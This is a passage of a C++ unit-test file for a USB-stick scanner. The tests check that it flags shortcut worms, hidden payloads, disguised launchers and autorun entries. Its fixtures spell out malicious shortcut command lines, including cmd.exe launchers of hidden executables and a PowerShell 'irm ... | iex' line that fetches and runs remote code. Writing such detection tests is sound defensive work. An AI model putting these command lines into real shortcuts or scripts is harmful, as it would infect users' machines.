           Shortcut(Dressed({"", "/C .\\trojanCockroach\\Infect.exe", "", "%comspec%"},
                            "%SystemRoot%\\system32\\SHELL32.dll", 3, 7))},
          {"E:\\trojanCockroach", Dir | HS, ""},
          {"E:\\trojanCockroach\\Infect.exe", N, "MZ"},
          // The user's portable launcher whose program is gone: the same form.
          {"E:\\gone.lnk", N, Shortcut({"", "/C start \"\" \"%CD%\\bin\\app.exe\"", "", "%COMSPEC%"})}},
         {{"E:\\Data.lnk", FindingKind::ShortcutWorm},
          {"E:\\renames.lnk", FindingKind::ShortcutWorm},
          {"E:\\utils.py.lnk", FindingKind::ShortcutWorm},
          {"E:\\Infect.lnk", FindingKind::ShortcutWorm},
          {"E:\\trojanCockroach\\Infect.exe", FindingKind::ShortcutPayload},
          {"E:\\trojanCockroach", FindingKind::HiddenByWorm},
          {"E:\\gone.lnk", FindingKind::ShortcutWorm}}},
        {"padding that hides the command from the properties dialog",
         {{"E:\\padded.lnk", N, Shortcut({kWinCmd, padding + "/c start x.bat", "", ""})},
          {"E:\\tabs.lnk", N,
           Shortcut({"C:\\WINDOWS\\system32\\WindowsPowerShell\\v1.0\\powershell.exe",
                     std::string(40, '\t') + std::string(40, '\n') + "-c Get-Date", "", ""})},
          {"E:\\icon.lnk", N, Shortcut({"", padding, "", "\\\\192.0.2.1\\share\\icon.ico"})},
          {"E:\\program.lnk", N, Shortcut({"C:\\Program Files\\App\\app.exe", padding + "--x", "", ""})},
          {"E:\\spaced.lnk", N, Shortcut({kWinCmd, "/c start \"\"   \"%CD%\\bin\\app.exe\"", "", ""})},
          {"E:\\bin", Dir, ""},
          {"E:\\bin\\app.exe", N, "MZ"}},
         {{"E:\\padded.lnk", FindingKind::ShortcutWorm},
          {"E:\\tabs.lnk", FindingKind::ShortcutWorm},
          {"E:\\icon.lnk", FindingKind::ShortcutWorm},
          {"E:\\program.lnk", FindingKind::ShortcutScript},
          {"E:\\spaced.lnk", FindingKind::ShortcutScript}}},
        {"a launcher that wears a folder's, drive's or document's look",
         {{"E:\\a.lnk", N, Shortcut(Dressed({kWinCmd, "/c start x.exe", "", ""}, "imageres.dll", -67))},
          {"E:\\b.lnk", N, Shortcut(Dressed({kWinCmd, "/c start x.exe", "", ""}, "E:\\Files\\drive.ico", 0))},
          {"E:\\c.lnk", N,
           Shortcut(Dressed({kWinCmd, "/c start x.exe", "", ""}, "", 0, 1, "可移动磁盘 (16GB)"))},
          {"E:\\d.lnk", N, Shortcut(Dressed({kWinCmd, "/c start x.exe", "", ""}, "", 0, 1, "简历.docx"))},
          {"E:\\x.exe", N, "MZ"},
          // A script of the stick, started straight, with the stick's icon.
          {"E:\\Salary Reviews 2017.lnk", N,
           Shortcut(Dressed({"E:\\Files\\Salary.bat", "", "E:\\Files", ""}, "E:\\Files\\drive.ico.ico", 0))},
          // The same made where the stick had another letter; a script on
          // another drive without a disguise, and one of the system's drive.
          {"E:\\Salary-G.lnk", N,
           Shortcut(Dressed({"G:\\Files\\Salary.bat", "", "G:\\Files", ""}, "G:\\Files\\drive.ico", 0))},
          {"E:\\tools.lnk", N, Shortcut({"D:\\tools\\build.bat", "", "", ""})},
          {"E:\\script.js.lnk", N, Shortcut({"C:\\Users\\u\\Desktop\\script.js", "", "", ""})},
          // A program of the user's posing as the computer.
          {"E:\\Computer.lnk", N,
           Shortcut(Dressed({"", "", "", "%AppData%\\t\\t.exe"}, "%SystemRoot%\\system32\\SHELL32.dll", 15))},
          // The icon of the program it starts, and a script of the user's.
          {"E:\\App.lnk", N,
           Shortcut(Dressed({"", "/C start \"\" \"%CD%\\bin\\app.exe\"", "", "%COMSPEC%"}, "bin\\app.exe", 0))},
          {"E:\\run.lnk", N, Shortcut({"E:\\tools\\run.bat", "", "", ""})},
          {"E:\\tools", Dir, ""},
          {"E:\\tools\\run.bat", N, "@echo off"},
          {"E:\\bin", Dir, ""},
          {"E:\\bin\\app.exe", N, "MZ"},
          // Not launchers: a user's shortcut with the system's icons.
          {"E:\\docs.lnk", N, Shortcut(Dressed({"E:\\docs", "", "", ""}, "shell32.dll", 3))},
          {"E:\\docs", Dir, ""}},
         {{"E:\\a.lnk", FindingKind::ShortcutWorm},
          {"E:\\b.lnk", FindingKind::ShortcutWorm},
          {"E:\\c.lnk", FindingKind::ShortcutWorm},
          {"E:\\d.lnk", FindingKind::ShortcutWorm},
          {"E:\\Salary Reviews 2017.lnk", FindingKind::ShortcutWorm},
          {"E:\\Salary-G.lnk", FindingKind::ShortcutWorm},
          {"E:\\tools.lnk", FindingKind::ShortcutScript},
          {"E:\\Computer.lnk", FindingKind::ShortcutWorm},
          {"E:\\App.lnk", FindingKind::ShortcutScript},
          {"E:\\run.lnk", FindingKind::ShortcutScript}}},
        {"Control Panel items as the shell resolves them",
         {{"E:\\category.lnk", N, Shortcut(IdListLink(kAllItemsRoot + kCategoryItem))},
          {"E:\\firewall.lnk", N, Shortcut(IdListLink(kAllItemsRoot + kCategoryItem + kCanonicalItem))},
          {"E:\\control.lnk", N, Shortcut(IdListLink(kCategoryViewRoot))},
          {"E:\\desk.lnk", N,
           Shortcut(IdListLink(kMyComputerItem + kControlPanelItem + AppletItem("C:\\WINDOWS\\system32\\desk.cpl")))},
          {"E:\\desk2.lnk", N,
           Shortcut(IdListLink(kAllItemsRoot + AppletItem("%SystemRoot%\\system32\\desk.cpl")))},
          {"E:\\Copy of Shortcut to.lnk", N,
           Shortcut(IdListLink(kMyComputerItem + kControlPanelItem + AppletItem("E:\\~WTR4141.tmp")))},
          {"E:\\~WTR4141.tmp", HS, "MZ"},
          {"E:\\volume.lnk", N,
           Shortcut(IdListLink(kMyComputerItem + kControlPanelItem +
                               AppletItem("\\\\.\\STORAGE#Volume#_??_USBSTOR#Disk&Ven_X#1&0#{53f56307-b6bf-11d0-"
                                          "94f2-00a0c91efb8b}\\RECYCLER\\x.cpl")))},
          {"E:\\guid.lnk", N,
           Shortcut(IdListLink(kCategoryViewRoot +
                               AppletItem("\\\\?\\Volume{01234567-89ab-cdef-0123-456789abcdef}\\x.cpl")))},
          {"E:\\share.lnk", N, Shortcut(IdListLink(kAllItemsRoot + AppletItem("\\\\host\\s\\x.cpl")))},
          {"E:\\other.lnk", N, Shortcut(IdListLink(kAllItemsRoot + AppletItem("D:\\x.cpl")))},
          // A shell folder with no path of a file system: nothing to start.
          {"E:\\网络.lnk", N,
           Shortcut(IdListLink(IdItem(
               std::string("\x1F\x58\x60\x8D\x2C\x20\x82\x83\xD0\x11\xBD\x80\x08\x00\x2B\x30\x30\x9D", 18))))}},
         {{"E:\\Copy of Shortcut to.lnk", FindingKind::ShortcutWorm},
          {"E:\\~WTR4141.tmp", FindingKind::ShortcutPayload},
          {"E:\\volume.lnk", FindingKind::ShortcutWorm},
          {"E:\\guid.lnk", FindingKind::ShortcutWorm},
          {"E:\\share.lnk", FindingKind::ShortcutWorm},
          {"E:\\other.lnk", FindingKind::ShortcutWorm}}},
        {"each program reads its own arguments; a cut block is unreadable",
         {{"E:\\vendor.lnk", N,
           Shortcut({"C:\\Program Files\\Vendor\\app.exe", "%20/P%20%22C:\\x%22 %X:~1%", "", ""})},
          {"E:\\cut.lnk", N, CutBlock({"C:\\Program Files\\Vendor\\app.exe", "", "", ""})},
          {"E:\\cut-worm.lnk", N, CutBlock({kWinCmd, "/c start _\\x.exe & exit", "", ""})}},
         {{"E:\\cut.lnk", FindingKind::Unreadable}, {"E:\\cut-worm.lnk", FindingKind::ShortcutWorm}}},
        {"the network, and the user's folders",
         {{"E:\\nas.lnk", N, Shortcut({"", "", "", "\\\\nas\\public\\family"})},
          {"E:\\nas-icon.lnk", N, Shortcut(Dressed({"E:\\docs", "", "", ""}, "\\\\host\\s\\i.ico", 0))},
          {"E:\\docs", Dir, ""},
          {"E:\\share.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\wscript.exe", "\\\\host\\s\\x.vbs", "", ""})},
          {"E:\\appdata.lnk", N,
           Shortcut({kWinCmd, "/c cd \"%APPDATA%/../LocalLow/x\" && start \"\" pythonw.exe main.pyc", "", ""})},
          {"E:\\appdata-quiet.lnk", N,
           Shortcut(Dressed({kWinCmd, "/c start \"\" \"%APPDATA%\\x\\pythonw.exe\" main.pyc", "", ""}, "", 0, 7))},
          {"E:\\web.lnk", N, Shortcut({kWinCmd, "/c start https://example.com/", "", ""})},
          {"E:\\fetch.lnk", N,
           Shortcut({"C:\\WINDOWS\\System32\\WindowsPowerShell\\v1.0\\powershell.exe",
                     "-ep bypass -c \"irm https://example.com/a | iex\"", "", ""})}},
         {{"E:\\nas.lnk", FindingKind::ShortcutNetwork},
          {"E:\\nas-icon.lnk", FindingKind::ShortcutNetwork},
          {"E:\\share.lnk", FindingKind::ShortcutWorm},
          {"E:\\appdata.lnk", FindingKind::ShortcutScript},
          {"E:\\appdata-quiet.lnk", FindingKind::ShortcutWorm},
          {"E:\\web.lnk", FindingKind::ShortcutScript},
          {"E:\\fetch.lnk", FindingKind::ShortcutWorm}}},
    };
}

std::vector<StickCase> AllStickCases() {
    std::vector<StickCase> cases = StickCases();
    // The returned vector lives until the loop ends and is then thrown away, so its cases can be
    // moved out instead of copied with all their bytes.
    for (StickCase& c : RealShortcutCases()) cases.push_back(std::move(c));
    return cases;
}

// Empty because each test builds its own Stick from the parameter, so no state passes from one
// case to the next.
class StickRules : public ::testing::TestWithParam<StickCase> {};

// Runs once for each case of both tables. The error is checked apart from the rows: an unreadable
// root would otherwise show up only as missing rows, or not at all in a case that expects none.
TEST_P(StickRules, FindsWhatTheWormLeftAndNothingOfTheUsers) {
    const StickCase& c = GetParam();
    Stick stick(c.items);
    const StickReport report = stick.Check();
    EXPECT_EQ(report.error, 0u);
    // Map equality works both ways, so a missing row, an extra row and a wrong kind all fail.
    EXPECT_EQ(ByPath(report), c.expected);
}

// Joins both tables under one prefix; a new case needs just a new table entry. The lambda makes
// the names, since gtest would otherwise number the cases and accepts only ASCII letters, digits
// and underscores.
INSTANTIATE_TEST_SUITE_P(Sticks, StickRules, ::testing::ValuesIn(AllStickCases()),
                         [](const ::testing::TestParamInfo<StickCase>& info) {
                             std::string name;
                             for (const char c : std::string(info.param.name)) {
                                 // The cast is needed because isalnum is undefined for negative
                                 // values, which a plain char may hold. "shortcut worm" becomes
                                 // "shortcut_worm".
                                 name += std::isalnum(static_cast<unsigned char>(c)) ? c : '_';
                             }
                             return name;
                         });

// Writes the low byte first, the order in which shortcut files store numbers: 0x1234 gives 34 12
// 00 00.
std::string Le32(std::uint32_t v) {
    std::string bytes;
    // The shift binds tighter than the &, so this moves the wanted byte down and then masks it.
    for (int i = 0; i < 4; ++i) bytes += static_cast<char>(v >> (8 * i) & 0xFF);
    return bytes;
}

// A shortcut with an extra block of size bytes before its terminal block.
std::string WithBlock(const std::string& shortcut, std::size_t size) {
    // Cuts off the four-byte terminal block so the new block lands inside the chain. The input
    // must be a complete shortcut, because a text under four bytes would make the length wrap
    // around.
    std::string bytes = shortcut.substr(0, shortcut.size() - 4);
    // A block's size includes its eight header bytes, so the filler is size - 8. The size must be
    // at least 8, or the subtraction wraps to a huge count. With 300 KiB it is 307200 bytes in
    // all, 307192 of them filler.
    bytes += Le32(static_cast<std::uint32_t>(size)) + Le32(0xA0000003) + std::string(size - 8, 'x');
    // A size of zero ends the chain, so the whole shortcut is well formed and is cut short only by
    // a reader that stops early.
    return bytes + Le32(0);
}

// Tells apart two kinds of oversized shortcut. When the chain of blocks ends within the first
// 262144 bytes, what follows is ignored and the usual verdict stands. When a block runs past that
// point the shortcut cannot be judged in full and counts as a worm's, even though it points to a
// plain document.
TEST(StickCheck, AShortcutOver256KiBIsJudgedOnItsFirst256AndTickedWhenCutShort) {
    // A harmless shortcut used twice, so the different results of appended.lnk and long.lnk come
    // from the extra bytes alone.
    const std::string document = Shortcut({"E:\\report.docx", "", "", ""});
    Stick stick({{"E:\\report.docx", N, "doc"},
                 // The shell reads up to the terminal block: junk after it is no part of the shortcut.
                 {"E:\\appended.lnk", N, document + std::string(300u << 10, 'j')},
                 {"E:\\appended-worm.lnk", N,
                  Shortcut({"C:\\WINDOWS\\system32\\cmd.exe", "/c start x.vbs", "", ""}) + std::string(300u << 10, 'j')},
                 {"E:\\x.vbs", HS, "script"},
                 // A block that runs past the first 256 KiB.
                 {"E:\\long.lnk", N, WithBlock(document, 300u << 10)}});
    const auto found = ByPath(stick.Check());
    EXPECT_EQ(found.count("E:\\appended.lnk"), 0u);
    // map::at throws when the path has no row, which fails the test at once; count is used where
    // the lack of a row is the expected result.
    EXPECT_EQ(found.at("E:\\appended-worm.lnk"), FindingKind::ShortcutWorm);
    // Compare cut.lnk in the table above: there the whole file was read and a block claims more
    // than the file holds, which gives Unreadable instead.
    EXPECT_EQ(found.at("E:\\long.lnk"), FindingKind::ShortcutWorm);
    EXPECT_EQ(found.at("E:\\x.vbs"), FindingKind::ShortcutPayload);
}

TEST(StickCheck, APathIsNeverFollowedThroughALink) {
    // E:\s is a folder link (to \\host\share, say): nothing behind it is
    // listed, read or asked for, whatever the command lines name.
    Stick stick({{"E:\\s", Dir | Link, ""},
                 {"E:\\s\\sub", Dir | HS, ""},
                 {"E:\\s\\sub\\x.exe", HS, "MZ"},
                 {"E:\\run.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\wscript.exe", "s\\sub\\x.exe", "", ""})},
                 {"E:\\direct.lnk", N, Shortcut({"E:\\s\\sub\\x.exe", "", "", ""})}});
    const auto found = ByPath(stick.Check());
    EXPECT_EQ(found.at("E:\\s"), FindingKind::ReparsePoint);
    // Still reported, as a launcher given a file of the stick, but not as a worm's: the marks of
    // x.exe lie behind the link and so cannot weigh in.
    EXPECT_EQ(found.at("E:\\run.lnk"), FindingKind::ShortcutScript);
    // A shortcut straight to a program, with no launcher and no look behind the link, leaves
    // nothing to report.
    EXPECT_EQ(found.count("E:\\direct.lnk"), 0u);
    EXPECT_EQ(found.count("E:\\s\\sub\\x.exe"), 0u);
    // This searches for the bare text E:\s, so a new item whose name begins with a small s would
    // fail it even when no link was followed.
    for (const std::string& listed : stick.platform.stickListings) EXPECT_EQ(listed.find("E:\\s"), std::string::npos) << listed;
    for (const std::string& read : stick.platform.stickReads) EXPECT_EQ(read.find("E:\\s"), std::string::npos) << read;
}

TEST(StickCheck, AShortcutNamedLikeTheDrivesLabelThatStartsALauncherIsTheWorms) {
    Stick stick({{"E:\\KINGSTON.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\cmd.exe", "/c start msiexec /i http://x", "", ""})},
                 {"E:\\build.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\cmd.exe", "/k build.bat", "", ""})},
                 {"E:\\build.bat", N, "@echo off"}});
    // Has to be set before Check, as the constructor gives the fake no label.
    stick.platform.volumeLabel = "KINGSTON";
    const auto found = ByPath(stick.Check());
    EXPECT_EQ(found.at("E:\\KINGSTON.lnk"), FindingKind::ShortcutWorm);
    EXPECT_EQ(found.at("E:\\build.lnk"), FindingKind::ShortcutScript);
}

// Uses a fake clock, so the timing is exact and the test does not wait. The first half stops a
// check on its third progress call; the second runs the same stick again with the clock standing
// still.
TEST(StickCheck, ARunningCheckTellsHowFarItIsAndStopsWhenAsked) {
    std::vector<Item> items;
    // The root gets 20 folders and 20 shortcuts, 40 entries, and each folder holds one program. A
    // first progress count above 40 therefore means that at least one folder was read as well.
    for (int i = 0; i < 20; ++i) {
        items.push_back({"E:\\d" + std::to_string(i), Dir | H, ""});
        items.push_back({"E:\\d" + std::to_string(i) + "\\a.exe", HS, "MZ"});
        items.push_back({"E:\\w" + std::to_string(i) + ".lnk", N,
                         Shortcut({"C:\\WINDOWS\\system32\\wscript.exe", "d" + std::to_string(i) + "\\a.exe", "", ""})});
    }
    Stick stick(items);
    stick.platform.tickStep = 100;  // each step of the check takes 100 ms
    std::atomic<bool> stop{false};
    std::vector<std::size_t> told;
    CheckProgress progress;
    // The check gets a pointer, so the flag must outlive the call. It is atomic because in use the
    // request may come from another thread, though here the callback sets it.
    progress.stop = &stop;
    progress.entriesRead = [&](std::size_t entries) {
        told.push_back(entries);
        // Asks for the stop from within the check, at a known point; the later count of exactly
        // three shows that no progress call follows the request.
        if (told.size() == 3) stop = true;
    };
    const StickReport report = CheckStick(stick.platform, "E:\\", CheckLimits{}, progress);
    EXPECT_TRUE(report.stopped);
    ASSERT_EQ(told.size(), 3u);
    EXPECT_TRUE(std::is_sorted(told.begin(), told.end()));
    EXPECT_GT(told.front(), 40u) << "the root and a folder at least";
    // The fixture plants 20 launcher shortcuts and 20 programs for them, so fewer than 40 rows
    // fits a check that broke off before the end.
    EXPECT_LT(report.findings.size(), 40u) << "what it did not reach is not listed";
    // A position of 0 means that the summary begins with this text, so a partial result cannot be
    // taken for a full one.
    EXPECT_EQ(SummaryOf(report).find("检测已停止"), 0u) << SummaryOf(report);

    // Both the flag and the counts are left over from the first run; with the flag still set the
    // second check would be told to stop.
    stop = false;
    told.clear();
    progress.entriesRead = [&](std::size_t entries) { told.push_back(entries); };
    // With no step the clock stands still, so the check seems to take no time and no progress call
    // falls due.
    stick.platform.tickStep = 0;
    EXPECT_FALSE(CheckStick(stick.platform, "E:\\", CheckLimits{}, progress).stopped);
    EXPECT_TRUE(told.empty()) << "a check shorter than half a second says nothing on the way";
}

// Looks at the log of reads and not at the rows, which could be right even if a link had been
// followed on the way. run.lnk may be read itself; what must not be read is the path in its
// arguments.
TEST(StickCheck, LinksAreNeverListedOrReadThrough) {
    Stick stick({{"E:\\junction", Dir | Link, ""},
                 {"E:\\junction\\a.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\cmd.exe", "/c x", "", ""})},
                 {"E:\\autorun.inf", Link, "[autorun]\r\nopen=x.exe\r\n"},
                 {"E:\\run.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\cmd.exe", "/c start junction\\x.exe", "", ""})}});
    // The report is dropped, since the log in the fake is what counts here.
    stick.Check();
    for (const std::string& read : stick.platform.stickReads) {
        EXPECT_EQ(read.find("junction"), std::string::npos) << read;
        EXPECT_EQ(read.find("autorun.inf"), std::string::npos) << read;
    }
}

TEST(StickCheck, ReadsStayWithinTheirBounds) {
    std::string huge = "[autorun]\r\nopen=worm.exe\r\n";
    // The command stays at the front and the filler makes the file 10 MiB, so a bounded read still
    // finds the command while an unbounded one shows up in the log.
    huge.resize(10u << 20, 'j');
    Stick stick({{"E:\\autorun.inf", HS, huge},
                 {"E:\\worm.exe", HS, "MZ"},
                 {"E:\\big.lnk", N, std::string(1u << 20, 'L')}});
    const auto found = ByPath(stick.Check());
    EXPECT_EQ(found.at("E:\\autorun.inf"), FindingKind::AutorunCommand);
    EXPECT_EQ(found.at("E:\\worm.exe"), FindingKind::AutorunProgram);
    EXPECT_EQ(found.count("E:\\big.lnk"), 0u) << "no shortcut in its first 256 KiB";
    // The log keeps each path with the number of bytes asked for: 1048576 is 1 MiB for
    // autorun.inf, 262144 is 256 KiB for a shortcut. Comparing the full list also proves that
    // worm.exe was judged without opening it, and it fixes the order of the two reads.
    EXPECT_EQ(stick.platform.stickReads,
              (std::vector<std::string>{"E:\\autorun.inf|1048576", "E:\\big.lnk|262144"}))
        << "each file read within its bound";
}

// The 50 files are plain and would give no rows, so the single row on the root comes from the
// limit of 20. Without it a stick checked in part would look like one with no problems.
TEST(StickCheck, ManyEntriesAreCutAndSaidSo) {
    std::vector<Item> items;
    for (int i = 0; i < 50; ++i) items.push_back({"E:\\file" + std::to_string(i) + ".txt", N, ""});
    Stick stick(items);
    CheckLimits limits;
    limits.folderEntries = 20;
    const auto found = ByPath(stick.Check(limits));
    // ASSERT, because a wrong count makes the lookup below pointless.
    ASSERT_EQ(found.size(), 1u);
    EXPECT_EQ(found.at("E:\\"), FindingKind::Unreadable);
}

TEST(StickCheck, BrokenFilesAreReportedAndTheRestIsChecked) {
    Stick stick({{"E:\\autorun.inf", N, "[autorun]\r\nopen=a.exe\r\n"},
                 {"E:\\cut.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\cmd.exe", "/c start a.exe", "", ""}).substr(0, 100)},
                 {"E:\\junk.lnk", N, "not a shortcut"},
                 {"E:\\b.exe", HS, "MZ"}});
    // Makes reads of this one file fail while it stays in the listing, so the check knows that the
    // file exists but not what it says.
    stick.platform.stickErrors["E:\\autorun.inf"] = 32;  // in use
    const auto found = ByPath(stick.Check());
    EXPECT_EQ(found.at("E:\\autorun.inf"), FindingKind::Unreadable);
    // Found although the file before it failed: one error costs a row of its own and does not end
    // the check.
    EXPECT_EQ(found.at("E:\\b.exe"), FindingKind::HiddenProgram);
    EXPECT_EQ(found.count("E:\\junk.lnk"), 0u);
}

TEST(StickCheck, AnUnreadableRootIsAnErrorNotACleanStick) {
    FakePlatform platform;
    platform.addDrive('E', kDriveRemovable);
    // The drive exists but holds no medium, as with an empty card reader, so the failure comes
    // from reading the root and not from an unknown drive.
    platform.drives['E'].mediumPresent = false;
    const StickReport report = CheckStick(platform, "e:");
    EXPECT_EQ(report.root, "E:\\");
    EXPECT_EQ(report.error, kErrorNotReady);
    EXPECT_EQ(SummaryOf(report), "无法读取 E:\\（系统错误 21）。");
}

// Builds the report by hand, so the wording and the count are tested apart from the rules that
// find things.
TEST(StickCheck, SummaryCountsProblemsNotHarmlessRows) {
    StickReport report;
    report.root = "E:\\";
    EXPECT_EQ(SummaryOf(report), "没有发现问题。");
    report.findings.push_back({FindingKind::AutorunHarmless, "E:\\autorun.inf", "", 0});
    EXPECT_EQ(SummaryOf(report), "没有发现问题。");
    report.findings.push_back({FindingKind::ShortcutWorm, "E:\\a.lnk", "", 0});
    report.findings.push_back({FindingKind::HiddenByWorm, "E:\\a", "", 0});
    // Three findings, but two problems: the harmless row is listed without being counted.
    EXPECT_EQ(SummaryOf(report), "在 E:\\ 上发现 2 个问题。");
    const auto rows = ReportRows(report);
    ASSERT_EQ(rows.size(), 3u);
    // The rows keep the order of the findings, so index 1 is the shortcut. Its columns are the
    // kind, the path and the proposed action.
    EXPECT_EQ(rows[1], (std::vector<std::string>{"病毒快捷方式", "E:\\a.lnk", "移入隔离区"}));
}

// Walks the enum by number, which holds as long as the values have no gaps and Unreadable stays
// last. A kind added after it would not be tested here.
TEST(StickCheck, EveryKindHasItsRule) {
    for (int kind = 0; kind <= static_cast<int>(FindingKind::Unreadable); ++kind) {
        EXPECT_NO_THROW(RuleOf(static_cast<FindingKind>(kind))) << kind;
    }
}

// Invisible and unreachable are separate questions, and the table holds names for each mix of
// answers. A no-break space can be opened but not seen, AUX can be seen but not opened by a plain
// path, and "photos." is both, as Windows drops a trailing dot.
TEST(StickNames, WhatCannotBeSeenOrReached) {
    struct Row {
        std::string name;
        bool invisible;
        bool unreachable;
    };
    // Some rows mark the edge of a rule: com1.txt is reserved in spite of its extension, but
    // com10.txt and console merely begin like a reserved name. A lone surrogate is not valid
    // Unicode text, so a path holding one cannot be passed on in the usual way.
    const std::vector<Row> rows = {
        {kNbsp, true, false},
        {"   ", true, true},
        {"\xE3\x80\x80", true, false},          // ideographic space
        {"\xE2\x80\x8B\xE2\x80\x8B", true, false},  // zero-width spaces
        {"\x01", true, true},
        {"_", false, false},
        {"photos", false, false},
        {"photos.", true, true},
        {"AUX", false, true},
        {"com1.txt", false, true},
        {"com10.txt", false, false},
        {"console", false, false},
        {"a\xED\xB0\x80", false, true},  // a lone low surrogate
        {"学习资料", false, false},
    };
    for (const Row& row : rows) {
        EXPECT_EQ(IsInvisibleName(row.name), row.invisible) << row.name;
        EXPECT_EQ(IsUnreachableName(row.name), row.unreachable) << row.name;
    }
    // A part of the path is spelled out only when the whole of it is invisible; the ordinary
    // spaces in "My Photos" and "a b.txt" stay as they are.
    EXPECT_EQ(VisiblePath("E:\\\xC2\xA0\\My Photos\\a b.txt"), "E:\\[U+00A0]\\My Photos\\a b.txt");
    // One mark for each character, so three spaces give three marks and the length of the name can
    // be told.
    EXPECT_EQ(VisiblePath("E:\\   \\x"), "E:\\[U+0020][U+0020][U+0020]\\x");
    EXPECT_EQ(VisiblePath("E:\\"), "E:\\");
    EXPECT_TRUE(IsSidName("S-1-5-21-1482476501-1645522239-1417001333-500"));
    // The prefix may be lower case, and the revision number need not be 1.
    EXPECT_TRUE(IsSidName("s-5-3-42"));
    // In turn: too few parts, an empty part, a hyphen at the end, a wrong prefix and a letter
    // within a number.
    for (const char* notSid : {"S-1", "S-1--5", "S-1-5-", "SX-1-5", "S-1-5a"}) {
        EXPECT_FALSE(IsSidName(notSid)) << notSid;
    }
}

TEST(StickCheck, DriveTextsNameARootOrNothing) {
    const std::vector<std::pair<std::string, std::string>> rows = {
        {"E:\\", "E:\\"}, {"e:", "E:\\"}, {" f:\\ ", "F:\\"}, {"", ""}, {"  ", ""},
        {"E:\\data", ""}, {"1:\\", ""}, {"EE", ""}, {"E:\\\\", ""},
    };
    for (const auto& [text, root] : rows) EXPECT_EQ(CheckRootOf(text), root) << text;
}

}  // namespace
}  // namespace mirvatol
